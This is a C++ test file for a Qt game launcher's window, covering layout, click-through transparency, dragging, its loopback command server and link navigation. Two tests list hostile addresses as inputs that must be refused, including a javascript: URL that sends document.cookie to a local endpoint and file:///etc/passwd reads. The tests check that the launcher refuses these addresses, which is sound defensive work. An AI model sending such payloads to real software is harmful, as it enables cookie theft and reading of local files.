// The launcher window itself: its layout and shape, the pointer on it, the debug box, the close
// button, its loopback server, and the program's exit. Driven with the real pointer through
// xdotool in the X session of scripts/xsession.sh.
#include "LauncherFixture.h"
#include "controls/TGraphicBtn.h"
#include "game_window/VezezGameForm.h"
#include "launcher/VezezEnterForm.h"
#include "platform/browser/PageReports.h"
#include "platform/browser/TWebBrowser.h"
#include "platform/browser/WebAddress.h"
#include "state/ProcessState.h"

#include <QApplication>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QMouseEvent>
#include <QPushButton>
#include <QScreen>
#include <QTimer>
#include <QWindow>
#include <algorithm>
#include <gtest/gtest.h>
#include <memory>

namespace {

using namespace launcher_test;

// Counts the window-system presses that reach a window or anything inside it. Qt hands an
// ignored press on to the parents; those deliveries are the same press.
class PressCounter : public QObject
{
public:
    explicit PressCounter(QWidget* window) : m_window(window) { qApp->installEventFilter(this); }
    int presses = 0;

protected:
    bool eventFilter(QObject* watched, QEvent* event) override
    {
        if (event->type() != QEvent::MouseButtonPress || !event->spontaneous() ||
            !watched->isWidgetType() || static_cast<QWidget*>(watched)->window() != m_window)
            return false;
        const auto timestamp = static_cast<QMouseEvent*>(event)->timestamp();
        if (presses == 0 || timestamp != m_lastTimestamp)
            ++presses;
        m_lastTimestamp = timestamp;
        return false;
    }

private:
    QWidget* m_window;
    quint64 m_lastTimestamp = 0;
};

struct ControlRow
{
    const char* name;
    const char* parent;
    QRect geometry;
};

// The layout table; the pictures take the size of their artwork.
const ControlRow kLayout[] = {
    {"Image1", "Form1", {0, 0, 1280, 800}},    {"Image2", "Form1", {528, 668, 424, 37}},
    {"Edit1", "Form1", {136, 664, 329, 21}},   {"Button1", "Form1", {390, 691, 75, 25}},
    {"Panel1", "Form1", {516, 229, 119, 37}},  {"GraphicButton0", "Panel1", {0, 5, 82, 25}},
    {"Panel2", "Form1", {644, 229, 138, 36}},  {"GraphicButton2", "Panel2", {29, 5, 82, 25}},
    {"Panel3", "Form1", {786, 229, 140, 36}},  {"GraphicButton3", "Panel3", {39, 5, 82, 25}},
    {"Panel4", "Form1", {937, 229, 135, 36}},  {"GraphicButton4", "Panel4", {32, 5, 82, 25}},
    {"Panel5", "Form1", {1148, 165, 30, 32}},  {"GraphicButton5", "Panel5", {0, 0, 30, 30}},
    {"Panel6", "Form1", {429, 280, 705, 384}}, {"WebBrowser1", "Panel6", {-2, -2, 709, 388}},
    {"Panel7", "Form1", {1120, 167, 26, 26}},  {"GraphicButton1", "Panel7", {0, 0, 26, 26}},
    {"Panel8", "Form1", {980, 675, 91, 28}},   {"GraphicButton6", "Panel8", {8, -2, 115, 28}},
};

TEST_F(LauncherWindow, IsLaidOutFramelessAndCentredWithItsServerAndShortcut)
{
    TForm1& form = Open();
    const QRect screen = QGuiApplication::primaryScreen()->geometry();
    EXPECT_EQ(form.geometry(),
              QRect((screen.width() - 1280) / 2, (screen.height() - 768) / 2, 1280, 768));
    EXPECT_EQ(form.frameGeometry(), form.geometry()) << "no frame or title bar";
    EXPECT_TRUE(form.windowFlags().testFlag(Qt::FramelessWindowHint));
    EXPECT_EQ(form.parentWidget(), nullptr) << "a top-level window of its own";
    EXPECT_EQ(form.windowTitle(), "Korvalin");
    EXPECT_EQ(form.font().family(), "Tahoma");
    EXPECT_EQ(form.font().pixelSize(), 11);

    for (const auto& row : kLayout) {
        SCOPED_TRACE(row.name);
        auto* control = form.findChild<QWidget*>(QString::fromLatin1(row.name));
        ASSERT_NE(control, nullptr);
        EXPECT_EQ(control->parentWidget()->objectName(), row.parent);
        EXPECT_EQ(control->geometry(), row.geometry);
    }
    EXPECT_EQ(form.Label1->text(), "v17.05.22.01");
    EXPECT_EQ(form.Label1->pos(), QPoint(1149, 712));
    EXPECT_EQ(form.Label1->palette().color(QPalette::WindowText), QColor(0x80, 0x80, 0x80));
    EXPECT_GE(form.Label1->width(), form.Label1->sizeHint().width()) << "the version is not cut";
    EXPECT_EQ(form.Button1->text(), "GO");

    EXPECT_FALSE(form.Edit1->isVisible());
    EXPECT_FALSE(form.Button1->isVisible());
    EXPECT_EQ(form.Edit1->text(), "TCPServer Start：");
    EXPECT_TRUE(form.Timer1->isActive());
    EXPECT_EQ(form.Timer1->interval(), 60000);
    EXPECT_TRUE(form.IdTCPServer0.Active());
    EXPECT_EQ(form.IdTCPServer0.MaxConnections(), 0u);
    EXPECT_TRUE(Listening(LauncherPort));

    // The portal's redirect page was asked for; with no resource server the program's offline
    // page stands in and leaves the launcher as it is.
    ASSERT_TRUE(WaitUntil([&] {
        for (auto* button : form.WebBrowser1->findChildren<QPushButton*>())
            if (button->isVisible() && button->text() == QStringLiteral("立即重试"))
                return true;
        return false;
    }));
    EXPECT_EQ(m_navigated.first(), kBlank);
    EXPECT_FALSE(FirstBlankLoad);
    EXPECT_TRUE(form.isVisible());

    EXPECT_EQ(form.ShortcutName, "korvalin");
    ASSERT_EQ(m_fake->shortcutCalls.size(), 3u);
    EXPECT_EQ(m_fake->shortcutCalls[0].target, u"/opt/korvalin/korvalin");
    EXPECT_EQ(m_fake->shortcutCalls[0].baseName, u"korvalin");
    EXPECT_EQ(m_fake->shortcutCalls[0].description, m_fake->desktopDirectory);
}

TEST_F(LauncherWindow, AClickOnASeeThroughPixelReachesTheWindowBelow)
{
    // A window below the launcher, covering the screen. A click raises the window it reaches,
    // so the launcher's own part is clicked first.
    QWidget below;
    below.setWindowFlags(Qt::Window | Qt::FramelessWindowHint);
    below.setGeometry(QGuiApplication::primaryScreen()->geometry());
    below.setStyleSheet(QStringLiteral("background: #3a6ea5"));
    below.show();
    ASSERT_TRUE(WaitUntil([&] { return below.windowHandle()->isExposed(); }));
    PressCounter belowPresses(&below);
    TForm1& form = OpenManual();
    const QPoint opaque = OnScreen(form.Panel2, {10, 18});
    ASSERT_TRUE(WaitUntil([&] { return ScreenPixel(opaque) != QColor(0x3a, 0x6e, 0xa5); }))
        << "the launcher is on top";
    PressCounter launcherPresses(&form);

    // A panel beside its button is opaque and covered: the launcher takes the press, the
    // window below gets nothing, and the launcher does not move.
    const QPoint at = form.pos();
    ASSERT_TRUE(ClickAt(opaque));
    EXPECT_TRUE(WaitUntil([&] { return launcherPresses.presses == 1; }));
    EXPECT_EQ(form.pos(), at);

    // The frame's top-left corner is fully transparent: the launcher's shape leaves it out.
    const QPoint seeThrough = form.mapToGlobal(QPoint(10, 10));
    ASSERT_FALSE(form.mask().contains(QPoint(10, 10)));
    EXPECT_EQ(ScreenPixel(seeThrough), QColor(0x3a, 0x6e, 0xa5))
        << "the window below shows through";
    ASSERT_TRUE(ClickAt(seeThrough));
    EXPECT_TRUE(WaitUntil([&] { return belowPresses.presses == 1; }));
    EXPECT_EQ(launcherPresses.presses, 1);
}

// Holds a mouse button down until the object goes, so that no later test meets it held.
class HeldButton
{
public:
    HeldButton() { m_down = Xdo({"mousedown", "1"}); }
    ~HeldButton() { Xdo({"mouseup", "1"}); }
    bool Down() const { return m_down; }

private:
    bool m_down = false;
};

TEST_F(LauncherWindow, DraggingAnOpaqueUncoveredPartMovesIt)
{
    TForm1& form = OpenManual();
    const QPoint start = form.pos();
    // The name on the banner: artwork with no control over it.
    const QPoint grip = form.mapToGlobal(QPoint(250, 440));
    PressCounter launcherPresses(&form);
    ASSERT_TRUE(Xdo({"mousemove", QString::number(grip.x()), QString::number(grip.y())}));
    const QPoint step(10, 5);
    {
        HeldButton held;
        ASSERT_TRUE(held.Down());
        ASSERT_TRUE(WaitUntil([&] { return launcherPresses.presses == 1; }));
        // The first step hands the press to the window manager, which takes the pointer a
        // moment later and from then on keeps the pressed point under it; the window itself
        // hears of its place when the button goes up.
        QPoint pointer = grip;
        for (int i = 1; i <= 10; ++i) {
            pointer += step;
            ASSERT_TRUE(
                Xdo({"mousemove", QString::number(pointer.x()), QString::number(pointer.y())}));
        }
        // Steps that came before the window manager took over are made up for by the next one:
        // the pointer goes to and fro by a pixel until the window is there.
        int wiggle = 0;
        ASSERT_TRUE(WaitUntil([&] {
            const QPoint at = pointer + QPoint(++wiggle % 2, 0);
            Xdo({"mousemove", QString::number(at.x()), QString::number(at.y())});
            const QPoint window = XPosition(form.winId());
            return window == start + 10 * step || window == start + 10 * step + QPoint(1, 0);
        })) << "the window does not follow the pointer";
        ASSERT_TRUE(Xdo({"mousemove", QString::number(pointer.x()), QString::number(pointer.y())}));
        ASSERT_TRUE(WaitUntil([&] { return XPosition(form.winId()) == start + 10 * step; }));
    }
    EXPECT_TRUE(WaitUntil([&] { return form.pos() == start + 10 * step; }))
        << "at " << form.pos().x() << "," << form.pos().y();
    EXPECT_EQ(launcherPresses.presses, 1);
}

// xdotool click: the button goes down and up with no time between, as a touchpad's tap does.
// The tap is a click: the pointer going on afterwards leaves the window where it was.
TEST_F(LauncherWindow, ATapOnTheArtworkStartsNoMove)
{
    TForm1& form = OpenManual();
    const QPoint start = form.pos();
    const QPoint grip = form.mapToGlobal(QPoint(250, 440));
    PressCounter launcherPresses(&form);
    ASSERT_TRUE(Xdo({"mousemove", QString::number(grip.x()), QString::number(grip.y())}));
    ASSERT_TRUE(Xdo({"click", "1"}));
    ASSERT_TRUE(WaitUntil([&] { return launcherPresses.presses == 1; }));
    QPoint pointer = grip;
    for (int i = 0; i < 10; ++i) {
        pointer += QPoint(2, 1);
        ASSERT_TRUE(Xdo({"mousemove", QString::number(pointer.x()), QString::number(pointer.y())}));
    }
    // A move loop left running would take this click for its end, and the window would not see
    // it; seen, it also tells that the window manager has had the pointer's way before it.
    ASSERT_TRUE(Xdo({"click", "1"}));
    ASSERT_TRUE(WaitUntil([&] { return launcherPresses.presses == 2; }))
        << "the second click did not reach the window";
    EXPECT_EQ(XPosition(form.winId()), start) << "the window went with the pointer";
    EXPECT_EQ(form.pos(), start);
}

TEST_F(LauncherWindow, TheCloseButtonStopsTheServerBeforeTheWindowClosesAndEndsTheLoop)
{
    TForm1& form = OpenManual();
    ASSERT_TRUE(Listening(LauncherPort));
    bool activeAtClose = true;
    bool timerAtClose = true;
    struct CloseWatch : QObject
    {
        std::function<void()> seen;
        bool eventFilter(QObject*, QEvent* event) override
        {
            if (event->type() == QEvent::Close)
                seen();
            return false;
        }
    } watch;
    watch.seen = [&] {
        activeAtClose = form.IdTCPServer0.Active();
        timerAtClose = form.Timer1->isActive();
    };
    form.installEventFilter(&watch);

    bool timedOut = false;
    QTimer::singleShot(0, [&] { ClickAt(OnScreen(form.GraphicButton5)); });
    QTimer::singleShot(60000, [&] {
        timedOut = true;
        QCoreApplication::quit();
    });
    EXPECT_EQ(m_app->exec(), 0);
    ASSERT_FALSE(timedOut) << "the loop did not end";
    EXPECT_FALSE(activeAtClose);
    EXPECT_FALSE(timerAtClose);
    EXPECT_FALSE(form.isVisible());
    EXPECT_FALSE(Listening(LauncherPort));
}

TEST_F(LauncherWindow, Timer1StopsTheServerOnceWhenItFires)
{
    TForm1& form = OpenManual();
    ASSERT_TRUE(Listening(LauncherPort));
    form.Timer1->setInterval(300);
    ASSERT_TRUE(WaitUntil([&] { return !form.Timer1->isActive(); }));
    EXPECT_FALSE(form.IdTCPServer0.Active());
    EXPECT_FALSE(Listening(LauncherPort));
    EXPECT_TRUE(form.isVisible());
}

TEST_F(LauncherWindow, JumptoOverTheLoopbackPortSteersTheBrowser)
{
    Server().Serve("/steered.html", {"<!DOCTYPE html><title>steered</title>", "no-store", {}});
    TForm1& form = OpenManual();
    ASSERT_TRUE(WaitUntil([&] { return m_navigated.count(kBlank) == 2; }));
    const QString steered = At(QStringLiteral("/steered.html?from=jumpto"));
    auto client = std::make_unique<LoopbackClient>(LauncherPort);
    ASSERT_TRUE(client->Connected());
    ASSERT_TRUE(client->Send(Utf16Le(u"jumpto#client://loadgame|" + steered.toStdU16String())));
    ASSERT_TRUE(WaitUntil([&] { return m_completed.contains(steered); }));
    EXPECT_EQ(form.WebBrowser1->LocationURL(), steered);
    EXPECT_EQ(Server().Count("/steered.html"), 1);
    EXPECT_TRUE(form.isVisible()) << "a plain page starts no game";
    // The connection stays served: its end writes the launcher's disconnect line.
    client.reset();
    ASSERT_TRUE(WaitUntil([&] {
        for (const auto& line : m_fake->DebugLines()) {
            if (line.rfind(u"TCP Disconnected：", 0) == 0)
                return true;
        }
        return false;
    }));
}

// Whether the launcher wrote the debug line.
bool Wrote(const desktop::FakeDesktopServices& services, const std::u16string& line)
{
    const auto lines = services.DebugLines();
    return std::find(lines.begin(), lines.end(), line) != lines.end();
}

TEST_F(LauncherWindow, JumptoToAnythingButAWebPageLeavesThePageAsItWas)
{
    Server().Serve("/start.html", {"<!DOCTYPE html><title>start</title>", "no-store", {}});
    Server().Serve("/steered.html", {"<!DOCTYPE html><title>steered</title>", "no-store", {}});
    Server().Serve("/leak", {"", "no-store", {}});
    TForm1& form = OpenManual();
    ASSERT_TRUE(WaitUntil([&] { return m_navigated.count(kBlank) == 2; }));
    const QString start = At(QStringLiteral("/start.html"));
    ASSERT_TRUE(NavigateAndWait(start));
    const QStringList navigatedBefore = m_navigated;

    const std::u16string leak = At(QStringLiteral("/leak")).toStdU16String();
    const std::u16string hostile[] = {
        u"javascript:fetch('" + leak + u"?'+document.cookie)",
        u"JavaScript:fetch('" + leak + u"')",
        u"file:///etc/passwd",
        u"data:text/html,<form>",
        u"client://loadgame|file:///etc/passwd",
        u"client://loadgame|javascript:fetch('" + leak + u"')",
    };
    LoopbackClient client(LauncherPort);
    ASSERT_TRUE(client.Connected());
    for (const auto& address : hostile) {
        SCOPED_TRACE(QString::fromStdU16String(address).toStdString());
        // "jumpto" drops the first 18 code units of its address.
        ASSERT_TRUE(client.Send(Utf16Le(u"jumpto#client://loadgame|" + address)));
        EXPECT_TRUE(WaitUntil([&] {
            return Wrote(*m_fake, browser::RefusalLine(browser::kNavigationRefused, address));
        }));
    }
    // A web page sent after them arrives next: nothing that was refused went on in between.
    const QString steered = At(QStringLiteral("/steered.html"));
    ASSERT_TRUE(client.Send(Utf16Le(u"jumpto#client://loadgame|" + steered.toStdU16String())));
    ASSERT_TRUE(WaitUntil([&] { return m_completed.contains(steered); }));
    EXPECT_EQ(m_navigated, navigatedBefore + QStringList{steered});
    EXPECT_EQ(Server().Count("/leak"), 0);
    EXPECT_TRUE(form.isVisible());
}

TEST_F(LauncherWindow, ALaunchAddressOfNoWebPageFromAPortalFrameStartsNoGame)
{
    GamePort = FreePort();
    TForm1& form = OpenManual();
    Form2 = new TForm2(*m_fake);
    Form2->SetPortalWindow(Form1);
    ASSERT_TRUE(WaitUntil([&] { return m_navigated.count(kBlank) == 2; }));
    // Hidden frames, as an advertisement in the portal could hold them; the last one is a data
    // document whose address carries the game-page marker.
    const QString marked = QStringLiteral("data:text/html,") + kResourceHost + "/playgame_1.html";
    const QString frames[] = {
        QStringLiteral("client://loadgame|file:///etc/passwd"),
        QStringLiteral("client://loadgame|data:text/html,<form>login</form>"),
        QStringLiteral("client://loadgame|javascript:alert(1)"),
        marked,
    };
    QString body;
    for (const QString& frame : frames)
        body += QStringLiteral("<iframe width=10 height=10 src=\"%1\"></iframe>")
                    .arg(frame.toHtmlEscaped());
    Server().Serve("/portal.html", {"<!DOCTYPE html>" + body.toUtf8(), "no-store", {}});
    const QString portal = At(QStringLiteral("/portal.html"));
    ASSERT_TRUE(NavigateAndWait(portal));

    const std::u16string refused[] = {
        u"Game start refused：file:///etc/passwd",
        u"Game start refused：data:text/html,<form>login</form>",
        u"Game start refused：javascript:alert(1)",
        u"Game start refused：" + marked.toStdU16String(),
    };
    for (const auto& line : refused) {
        SCOPED_TRACE(QString::fromStdU16String(line).toStdString());
        EXPECT_TRUE(WaitUntil([&] { return Wrote(*m_fake, line); }))
            << "navigated: " << m_navigated.join(", ").toStdString();
    }
    EXPECT_TRUE(form.isVisible());
    EXPECT_FALSE(Form2->isVisible());
    EXPECT_FALSE(Form2->GameLoaded());
    EXPECT_TRUE(form.IdTCPServer0.Active());
    EXPECT_EQ(form.WebBrowser1->LocationURL(), portal);
}

TEST_F(LauncherWindow, AnAdFrameStartsNoGameWhileThePortalsOwnFrameDoes)
{
    GamePort = FreePort();
    TForm1& form = OpenManual();
    Form2 = new TForm2(*m_fake);
    Form2->SetPortalWindow(Form1);
    ASSERT_TRUE(WaitUntil([&] { return m_navigated.count(kBlank) == 2; }));
    const auto launching = [](const QString& game) {
        const QString target = QStringLiteral("client://loadgame|") + game;
        return QByteArray("<!DOCTYPE html><script>location.href = ") +
               QByteArray::fromStdString(browser::ScriptStringLiteral(target.toStdString())) +
               ";</script>";
    };
    Server().Serve("/game.html", {"<!DOCTYPE html><title>game</title>", "no-store", {}});
    // An ad of another origin (localhost) that asks for a game on the portal's own host, and one
    // whose address carries a game-page marker in its query; then the portal's own frame.
    Server().Serve("/ad.html",
                   {launching(At(QStringLiteral("/game.html?from=ad"))), "no-store", {}});
    Server().Serve("/marker.html", {"<!DOCTYPE html>marker", "no-store", {}});
    Server().Serve("/quick.html",
                   {launching(At(QStringLiteral("/game.html?from=portal"))), "no-store", {}});
    Server().Hold("/quick.html");
    const QString ad = Server().OtherOriginAddress(QStringLiteral("/ad.html"));
    const QString marker = Server().OtherOriginAddress(QStringLiteral("/marker.html?x=") +
                                                       kResourceHost + "/playgame_1.html");
    QString body;
    for (const QString& frame : {ad, marker, At(QStringLiteral("/quick.html"))})
        body += QStringLiteral("<iframe src=\"%1\"></iframe>").arg(frame.toHtmlEscaped());
    Server().Serve("/portal.html", {"<!DOCTYPE html>" + body.toUtf8(), "no-store", {}});
    // The portal completes only once its own frame has come.
    form.WebBrowser1->Navigate(At(QStringLiteral("/portal.html")));

    const std::u16string refused[] = {
        browser::RefusalLine(browser::kGameStartRefused,
                             At(QStringLiteral("/game.html?from=ad")).toStdU16String()),
        browser::RefusalLine(browser::kGameStartRefused, marker.toStdU16String()),
    };
    for (const auto& line : refused) {
        SCOPED_TRACE(QString::fromStdU16String(line).toStdString());
        EXPECT_TRUE(WaitUntil([&] { return Wrote(*m_fake, line); }))
            << "navigated: " << m_navigated.join(", ").toStdString();
    }
    EXPECT_TRUE(form.isVisible());
    EXPECT_FALSE(Form2->GameLoaded());

    Server().Release("/quick.html");
    ASSERT_TRUE(WaitUntil([] { return Form2->GameLoaded(); }));
    EXPECT_FALSE(form.isVisible());
    ASSERT_TRUE(WaitUntil([&] { return Server().Count("/game.html") == 1; }));
    EXPECT_EQ(Server().Requests("/game.html").at(0).query, "from=portal");
}

TEST_F(LauncherWindow, ManualModeShowsTheDebugBoxAndGoNavigatesToItsTextAsTyped)
{
    Server().Serve("/typed.html", {"<!DOCTYPE html><title>typed</title>", "no-store", {}});
    TForm1& form = OpenManual();
    EXPECT_TRUE(form.Edit1->isVisible());
    EXPECT_TRUE(form.Button1->isVisible());
    EXPECT_EQ(form.Edit1->text(), "TCPServer Start：");
    EXPECT_TRUE(form.mask().contains(form.Button1->geometry()))
        << "the push button stands whole where the artwork beneath it is see-through";
    ASSERT_TRUE(WaitUntil([&] { return m_navigated.count(kBlank) == 2; }));
    EXPECT_EQ(form.WebBrowser1->LocationURL(), kBlank);

    const QString typed = At(QStringLiteral("/typed.html?server=9"));
    ASSERT_TRUE(ClickAt(OnScreen(form.Edit1)));
    ASSERT_TRUE(WaitUntil([&] { return form.Edit1->hasFocus(); }));
    ASSERT_TRUE(Xdo({"key", "ctrl+a"}));
    ASSERT_TRUE(Xdo({"type", "--delay", "5", typed}));
    ASSERT_TRUE(WaitUntil([&] { return form.Edit1->text() == typed; }));

    // Tab goes between the box and the button; the browser is no tab stop.
    ASSERT_TRUE(Xdo({"key", "Tab"}));
    EXPECT_TRUE(WaitUntil([&] { return form.Button1->hasFocus(); }));
    ASSERT_TRUE(Xdo({"key", "Tab"}));
    EXPECT_TRUE(WaitUntil([&] { return form.Edit1->hasFocus(); }));

    ASSERT_TRUE(ClickAt(OnScreen(form.Button1)));
    ASSERT_TRUE(WaitUntil([&] { return m_completed.contains(typed); }));
    EXPECT_EQ(Server().Count("/typed.html"), 1);
    EXPECT_TRUE(form.isVisible());
}

TEST_F(LauncherWindow, ARightClickInThePageOpensNoMenuWhileTheDebugBoxStillHasOne)
{
    TForm1& form = OpenManual();
    ASSERT_TRUE(WaitUntil([&] { return m_navigated.count(kBlank) == 2; }));
    const auto menuShown = [] {
        for (QWidget* widget : QApplication::topLevelWidgets()) {
            if (qobject_cast<QMenu*>(widget) && widget->isVisible())
                return true;
        }
        return false;
    };
    ASSERT_TRUE(ClickAt(OnScreen(form.Panel6), 3));
    ASSERT_TRUE(ClickAt(OnScreen(form.Edit1), 3));
    ASSERT_TRUE(WaitUntil(menuShown)) << "the box's own menu";
    QList<QWidget*> menus;
    for (QWidget* widget : QApplication::topLevelWidgets()) {
        if (qobject_cast<QMenu*>(widget) && widget->isVisible())
            menus << widget;
    }
    ASSERT_EQ(menus.size(), 1) << "the page opened one too";
    EXPECT_EQ(menus[0]->parentWidget(), form.Edit1);
    ASSERT_TRUE(Xdo({"key", "Escape"}));
    EXPECT_TRUE(WaitUntil([&] { return !menuShown(); }));
}

// The program itself, as a user starts it, with a home of its own.
TEST(Program, TheCloseButtonEndsTheProcessWithExitCodeZero)
{
    int argc = 1;
    char arg0[] = "launcher_window_test";
    char* argv[] = {arg0, nullptr};
    QCoreApplication app(argc, argv);
    PrivateHome home;
    std::uint16_t port = KORVALIN_LAUNCHER_PORT;
    while (Listening(port))
        ++port;
    QProcess program;
    program.setProcessChannelMode(QProcess::ForwardedChannels);
    program.start(QStringLiteral(KORVALIN_BINARY_DIR "/bin/korvalin"), {});
    ASSERT_TRUE(program.waitForStarted());
    const auto running = [&] { return program.state() == QProcess::Running; };
    EXPECT_TRUE(WaitUntil([&] { return Listening(port) || !running(); }, 60000));
    ASSERT_TRUE(running());

    QString window;
    ASSERT_TRUE(WaitUntil(
        [&] {
            QProcess search;
            search.start(QStringLiteral("xdotool"),
                         {"search", "--onlyvisible", "--name", "^Korvalin$"});
            search.waitForFinished();
            window = QString::fromUtf8(search.readAllStandardOutput()).trimmed();
            return !window.isEmpty();
        },
        60000));
    // The close button, at the centre of its panel.
    ASSERT_TRUE(Xdo({"mousemove", "--window", window, "1163", "180", "click", "1"}));
    const bool ended = WaitUntil([&] { return !running(); }, 60000);
    if (!ended)
        program.kill();
    program.waitForFinished();
    ASSERT_TRUE(ended);
    EXPECT_EQ(program.exitStatus(), QProcess::NormalExit);
    EXPECT_EQ(program.exitCode(), 0);
    EXPECT_FALSE(Listening(port));
}

} // namespace
